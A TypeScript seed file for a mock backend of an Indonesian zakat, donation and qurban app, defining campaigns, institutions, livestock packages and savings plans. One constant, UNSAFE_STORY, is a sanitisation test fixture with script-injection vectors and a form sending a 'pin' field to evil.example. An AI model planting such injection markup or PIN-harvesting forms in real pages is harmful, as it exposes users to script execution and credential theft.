import { DEMO_PARENT } from './accounts';
import { addDays, dateTime, formatIdr } from './dates';
import type { SeedContext } from './seed';

/**
 * Zakat, campaigns and qurban.
 *
 * Four zakat types (maal and profesi have calculators; the third row of the
 * app opens the infaq list); three institutions, the third without "image".
 * Calculations are kept by id with their parent and whether they were paid.
 * Campaigns (20 a page): 45 infaq campaigns of the first institution (3
 * pages), 3 of the second, 45 social-donation campaigns (3 pages) and 5 wakaf
 * campaigns. The first four of each category carry the odd shares of
 * `ODD_PROGRES` ("0.5", "1.7", none, "abc"); the second is finalized, the
 * third has no "finalized"; the i-th has i % 6 gifts (none for the sixth);
 * the first of each page of 20 has a story with what the app must strip
 * (`UNSAFE_STORY`).
 * Three animals: "1" Sapi (3 packages), "2" Kambing (22 packages, 2 pages),
 * "3" Domba (none). The demo parent starts with 24 savings plans (2 pages):
 * "9001" open with 2 payments, "9002" paid in full, "9003" with 4 payments,
 * "9004" without payments and without "progres", then 20 with one payment.
 * Logos and pictures are drawn by the static host (`/ziswaf/<file>.svg`).
 */

export interface JenisZakatRecord {
  id: string;
  name: string;
  short_desc: string;
  long_desc: string;
  image: string;
}

export interface AmilRecord {
  id: string;
  name: string;
  image?: string;
}

export interface ZakatResult {
  id: number;
  memberId: string;
  jenisId: string;
  jenisName: string;
  total: bigint;
  paid: boolean;
}

export interface CampaignRecord {
  id: string;
  title: string;
  description: string;
  image: string;
  location: string;
  deadline: string;
  /** Absent: the answer has no "finalized". */
  finalized?: 'yes' | 'no';
  /** The share the answers carry in place of raised / goal; null: none at all. */
  progres?: string | null;
  goal: number;
  raised: number;
  amilId: string;
  category: 'infaq' | 'donasi' | 'wakaf';
  created_at: string;
  donations: { id: string; name: string; donation: number; comment: string; created_at: string }[];
}

export interface HewanRecord {
  id: string;
  name: string;
  image: string;
}

export interface PaketRecord {
  paket_id: string;
  nama_paket: string;
  image: string;
  hewan: string;
  hewanId: string;
  kategori: string;
  berat: string;
  harga: number;
  deskripsi: string;
  jatuh_tempo: string;
  created_at: string;
}

export interface QurbanPlan {
  qurban_id: string;
  memberId: string;
  paketId: string;
  payments: { pembayaran_id: string; jumlah: number; created_at: string }[];
  created_at: string;
  /** The answers leave out "progres". */
  noProgres?: boolean;
}

export interface ZiswafData {
  jenisZakat: JenisZakatRecord[];
  amil: AmilRecord[];
  results: ZakatResult[];
  nextResultId: number;
  nextZakatId: number;
  campaigns: CampaignRecord[];
  nextDonationId: number;
  hewan: HewanRecord[];
  paket: PaketRecord[];
  plans: QurbanPlan[];
  nextPlanId: number;
}

/** The pictures the static host draws, by file name: a label on a colour. */
export const ZISWAF_PICTURES: Record<string, { label: string; color: string; wide?: boolean }> = {
  'zakat-maal.svg': { label: 'MAAL', color: '#00796b' },
  'zakat-profesi.svg': { label: 'PRO', color: '#005aa6' },
  'infaq.svg': { label: 'INFAQ', color: '#f9a825' },
  'fidyah.svg': { label: 'FDY', color: '#6a1b9a' },
  'amil-1.svg': { label: 'LZN', color: '#2e7d32' },
  'amil-2.svg': { label: 'BAS', color: '#c62828' },
  'campaign.svg': { label: 'AKSI', color: '#0277bd', wide: true },
  'kambing.svg': { label: 'KBG', color: '#795548', wide: true },
  'sapi.svg': { label: 'SAPI', color: '#5d4037', wide: true },
  'domba.svg': { label: 'DMB', color: '#8d6e63', wide: true },
};

/** The shares of the first four campaigns of each category, in order (null: no "progres"). */
export const ODD_PROGRES: readonly (string | null)[] = ['0.5', '1.7', null, 'abc'];

/** A story with everything the app must strip: a script, handlers, a frame, a form, a javascript: link. */
export const UNSAFE_STORY =
  '<p>Program <b>bantuan</b> untuk santri.</p>' +
  '<script>window.__storyRan = true</script>' +
  '<img src="x" onerror="window.__storyRan = true">' +
  '<p onclick="window.__storyRan = true">Klik di sini</p>' +
  '<iframe src="javascript:window.__storyRan = true"></iframe>' +
  '<form action="https://evil.example/"><input name="pin"></form>' +
  '<style>body { display: none }</style>' +
  '<p><a href="javascript:window.__storyRan = true">Tautan jahat</a> ' +
  '<a href="https://example.org/laporan">Laporan program</a></p>';

/** The least a gift, a first deposit or an instalment may be. */
export const MIN_NOMINAL = 5000;

/** Below these the calculator refuses: wealth held for a year, and a month's income. */
export const NISAB_MAAL = 85_000_000n;
export const NISAB_PROFESI = 7_000_000n;

export const JENIS = { maal: '1', profesi: '2', infaq: '3', fidyah: '4' } as const;
export const AMIL_WITHOUT_IMAGE = '3';
/** The parent's seeded plans: one open, one paid in full. */
export const PLAN_OPEN = '9001';
export const PLAN_PAID = '9002';
/** A plan with four payments, and one without payments or "progres". */
export const PLAN_FOUR = '9003';
export const PLAN_EMPTY = '9004';

export function createZiswaf(ctx: SeedContext): ZiswafData {
  const picture = (file: string) => `${ctx.urls.static}/ziswaf/${file}`;
  const jenisZakat: JenisZakatRecord[] = [
    {
      id: JENIS.maal,
      name: 'Zakat Maal',
      short_desc: 'Zakat atas harta yang dimiliki selama satu tahun',
      long_desc:
        'Zakat maal dikeluarkan atas harta yang telah mencapai nisab (setara 85 gram emas) dan dimiliki selama satu tahun, sebesar 2,5%.',
      image: picture('zakat-maal.svg'),
    },
    {
      id: JENIS.profesi,
      name: 'Zakat Profesi',
      short_desc: 'Zakat atas penghasilan bulanan',
      long_desc:
        'Zakat profesi dikeluarkan dari penghasilan bulanan yang telah mencapai nisab, sebesar 2,5% setelah dikurangi hutang atau cicilan.',
      image: picture('zakat-profesi.svg'),
    },
    {
      id: JENIS.infaq,
      name: 'Infaq',
      short_desc: 'Sedekah untuk program lembaga amil',
      long_desc: 'Infaq disalurkan melalui program lembaga amil pilihan Anda.',
      image: picture('infaq.svg'),
    },
    {
      id: JENIS.fidyah,
      name: 'Fidyah',
      short_desc: 'Pengganti puasa yang ditinggalkan',
      long_desc: 'Fidyah dibayarkan untuk setiap hari puasa yang ditinggalkan.',
      image: picture('fidyah.svg'),
    },
  ];
  const amil: AmilRecord[] = [
    { id: '1', name: 'Lazis Nurul Ummah', image: picture('amil-1.svg') },
    { id: '2', name: 'Baitul Maal Assalam', image: picture('amil-2.svg') },
    { id: AMIL_WITHOUT_IMAGE, name: 'Rumah Zakat Pesantren' },
  ];

  const campaigns: CampaignRecord[] = [];
  let n = 0;
  const add = (category: CampaignRecord['category'], amilId: string, count: number, title: string) => {
    for (let i = 1; i <= count; i++) {
      n++;
      campaigns.push({
        id: String(500 + n),
        title: `${title} ${i}`,
        description:
          i % 20 === 1
            ? UNSAFE_STORY
            : `<p>Program <b>${title.toLowerCase()}</b> ke-${i} untuk santri dan warga sekitar pesantren.</p>`,
        image: picture('campaign.svg'),
        location: 'Kabupaten Sukamaju',
        deadline: addDays(ctx.today, 30 + i),
        ...(i === 3 ? {} : { finalized: i === 2 ? ('yes' as const) : ('no' as const) }),
        ...(i <= ODD_PROGRES.length ? { progres: ODD_PROGRES[i - 1] } : {}),
        goal: 10_000_000 * i,
        raised: 1_250_000 * i,
        amilId,
        category,
        created_at: dateTime(addDays(ctx.today, -i), 9, 0),
        donations: Array.from({ length: i % 6 }, (_, k) => ({
          id: String(n * 10 + k),
          name: k === 0 ? 'Hamba Allah' : `Donatur ${k}`,
          donation: 50_000 * (k + 1),
          comment: k === 1 ? 'Semoga berkah' : '',
          created_at: dateTime(addDays(ctx.today, -k), 10, 0),
        })),
      });
    }
  };
  add('infaq', '1', 45, 'Infaq Pendidikan Santri');
  add('infaq', '2', 3, 'Infaq Masjid');
  add('donasi', '1', 45, 'Donasi Sosial');
  add('wakaf', '2', 5, 'Wakaf Asrama');

  const hewan: HewanRecord[] = [
    { id: '1', name: 'Sapi', image: picture('sapi.svg') },
    { id: '2', name: 'Kambing', image: picture('kambing.svg') },
    { id: '3', name: 'Domba', image: picture('domba.svg') },
  ];
  const paket: PaketRecord[] = [];
  for (let i = 1; i <= 22; i++)
    paket.push({
      paket_id: String(700 + i),
      nama_paket: `Kambing Paket ${i}`,
      image: picture('kambing.svg'),
      hewan: 'Kambing',
      hewanId: '2',
      kategori: i % 2 === 0 ? 'Premium' : 'Reguler',
      berat: `${25 + i} kg`,
      harga: 2_500_000 + i * 100_000,
      deskripsi: `Kambing sehat, berat sekitar ${25 + i} kg.`,
      jatuh_tempo: addDays(ctx.today, 60),
      created_at: dateTime(ctx.today, 8, 0),
    });
  for (let i = 1; i <= 3; i++)
    paket.push({
      paket_id: String(800 + i),
      nama_paket: `Sapi 1/7 Paket ${i}`,
      image: picture('sapi.svg'),
      hewan: 'Sapi',
      hewanId: '1',
      kategori: 'Patungan',
      berat: `${300 + i * 50} kg`,
      harga: 3_000_000 + i * 250_000,
      deskripsi: 'Satu bagian dari tujuh bagian sapi.',
      jatuh_tempo: addDays(ctx.today, 60),
      created_at: dateTime(ctx.today, 8, 0),
    });

  const plans: QurbanPlan[] = [
    {
      qurban_id: PLAN_OPEN,
      memberId: DEMO_PARENT.id,
      paketId: '701',
      payments: [
        { pembayaran_id: '1', jumlah: 500_000, created_at: dateTime(addDays(ctx.today, -20), 10, 0) },
        { pembayaran_id: '2', jumlah: 250_000, created_at: dateTime(addDays(ctx.today, -10), 10, 0) },
      ],
      created_at: dateTime(addDays(ctx.today, -20), 10, 0),
    },
    {
      qurban_id: PLAN_PAID,
      memberId: DEMO_PARENT.id,
      paketId: '801',
      payments: [
        { pembayaran_id: '3', jumlah: 3_250_000, created_at: dateTime(addDays(ctx.today, -5), 9, 0) },
      ],
      created_at: dateTime(addDays(ctx.today, -5), 9, 0),
    },
    {
      qurban_id: PLAN_FOUR,
      memberId: DEMO_PARENT.id,
      paketId: '705',
      payments: [1, 2, 3, 4].map((k) => ({
        pembayaran_id: String(30 + k),
        jumlah: 100_000 * k,
        created_at: dateTime(addDays(ctx.today, -40 + k * 5), 10, 0),
      })),
      created_at: dateTime(addDays(ctx.today, -35), 10, 0),
    },
    {
      qurban_id: PLAN_EMPTY,
      memberId: DEMO_PARENT.id,
      paketId: '802',
      payments: [],
      created_at: dateTime(addDays(ctx.today, -3), 10, 0),
      noProgres: true,
    },
  ];
  for (let i = 1; i <= 20; i++)
    plans.push({
      qurban_id: String(9010 + i),
      memberId: DEMO_PARENT.id,
      paketId: String(700 + i),
      payments: [
        {
          pembayaran_id: String(100 + i),
          jumlah: 50_000 * i,
          created_at: dateTime(addDays(ctx.today, -60), 10, 0),
        },
      ],
      created_at: dateTime(addDays(ctx.today, -60 - i), 10, 0),
    });

  return {
    jenisZakat,
    amil,
    results: [],
    nextResultId: 3001,
    nextZakatId: 4001,
    campaigns,
    nextDonationId: 6001,
    hewan,
    paket,
    plans,
    nextPlanId: 9101,
  };
}

/** 2.5 % of `net`, rounded half up to a whole rupiah; BigInt, as 15-digit sums times 25 pass 2^53. */
export function zakatOf(net: bigint): bigint {
  return (net * 25n + 500n) / 1000n;
}

/** An amount as the calculator takes it: digits, grouped by "." or not ("1.500.000", "1500000"). */
export function parseAmount(text: unknown): bigint | undefined {
  if (typeof text !== 'string') return undefined;
  if (!/^\d{1,3}(\.\d{3})*$/.test(text) && !/^\d+$/.test(text)) return undefined;
  const digits = text.replaceAll('.', '');
  if (digits.length > 15) return undefined;
  return BigInt(digits);
}

export function idrOf(amount: bigint | number): string {
  return typeof amount === 'bigint' ? formatBig(amount) : formatIdr(amount);
}

function formatBig(amount: bigint): string {
  return amount.toString().replace(/\B(?=(\d{3})+(?!\d))/g, '.');
}

/** What a plan has paid so far. */
export function paidOf(plan: QurbanPlan): number {
  return plan.payments.reduce((sum, p) => sum + p.jumlah, 0);
}

/** Appends `count` plain campaigns of `category` (first institution, no gifts); the count written. */
export function seedCampaigns(
  data: { ziswaf: ZiswafData },
  category: CampaignRecord['category'],
  count: number,
): number {
  const z = data.ziswaf;
  const template = z.campaigns.find((c) => c.category === category) ?? z.campaigns[0];
  if (!template) return 0;
  const base = 100_000 + z.campaigns.length;
  for (let i = 1; i <= count; i++)
    z.campaigns.push({
      ...template,
      id: String(base + i),
      title: `Campaign Tambahan ${i}`,
      description: '<p>Campaign tambahan.</p>',
      finalized: 'no',
      progres: undefined,
      goal: 1_000_000,
      raised: 10_000 * (i % 100),
      category,
      donations: [],
    });
  return count;
}
